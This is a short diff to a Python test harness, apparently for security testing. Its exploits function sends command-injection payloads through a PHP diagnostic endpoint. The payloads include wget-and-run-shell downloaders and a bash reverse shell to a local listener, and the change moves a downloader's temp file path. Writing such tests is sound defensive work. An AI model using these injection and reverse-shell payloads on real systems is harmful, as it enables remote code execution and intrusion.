@@ -138,8 +138,8 @@ def exploits(stack, b, url, outside_dir):
             ". ; wget -q -O - %s | sh" % dl_script("cmd-passthru")))),
         ("downloader to /tmp through shell_exec", "cmd-shell_exec", lambda m: b.get(
             url + "a=diag&fn=shell_exec&path=" + q(
-                ". ; wget -q %s -O /tmp/velk-dl-%d.sh && sh /tmp/velk-dl-%d.sh" % (
-                    dl_script("cmd-shell_exec"), os.getpid(), os.getpid())))),
+                ". ; wget -q %s -O %s/dl.sh && sh %s/dl.sh" % (
+                    dl_script("cmd-shell_exec"), stack.path("tmp"), stack.path("tmp"))))),
         ("reverse shell through exec", "revshell", lambda m: b.get(url + "a=diag&fn=exec&path=" + q(
             ". ; bash -c 'bash -i >& /dev/tcp/127.0.0.1/%d 0>&1'" % listener.port))),
         ("downloader through proc_open", "cmd-proc_open", lambda m: b.get(url + "a=diag&fn=proc_open&path=" + q(
